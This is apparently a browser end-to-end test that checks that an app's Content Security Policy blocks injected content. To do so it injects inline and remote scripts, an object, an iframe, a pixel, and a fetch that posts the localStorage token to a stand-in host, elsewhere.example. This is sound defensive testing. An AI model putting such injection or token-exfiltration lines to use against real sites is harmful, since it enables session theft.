import { inApp } from './harness';

jest.setTimeout(60_000);

test('the page runs under its policy: what the app did not bring neither runs, loads nor leaves', async () => {
  await inApp('content-policy', {}, async ({ page, violations }) => {
    await page.getByTestId('splash-logo').waitFor();
    // What an injected script would try, each refused before it reaches the network.
    await page.evaluate(`(() => {
      const add = (tag, props) => document.body.append(Object.assign(document.createElement(tag), props));
      add('script', { textContent: 'window.injected = true' });
      add('script', { src: 'https://elsewhere.example/steal.js' });
      add('object', { data: 'https://elsewhere.example/plugin.swf' });
      add('iframe', { src: 'http://elsewhere.example/frame' });
      add('img', { src: 'http://elsewhere.example/pixel.png' });
      fetch('http://elsewhere.example/collect', { method: 'POST', body: localStorage.getItem('token') }).catch(() => {});
    })()`);
    const refused = [
      'script-src-elem inline',
      'script-src-elem https://elsewhere.example/steal.js',
      'object-src',
      'frame-src',
      'img-src',
      'connect-src',
    ];
    const missing = () =>
      refused.filter((r) => !violations.some((v) => v.startsWith(`Content Security Policy violation: ${r}`)));
    for (let waited = 0; missing().length > 0 && waited < 5000; waited += 100) await page.waitForTimeout(100);
    expect(missing()).toEqual([]);
    expect(await page.evaluate('window.injected')).toBeUndefined();
    // Expected here; any other test fails on one.
    violations.length = 0;
  });
});
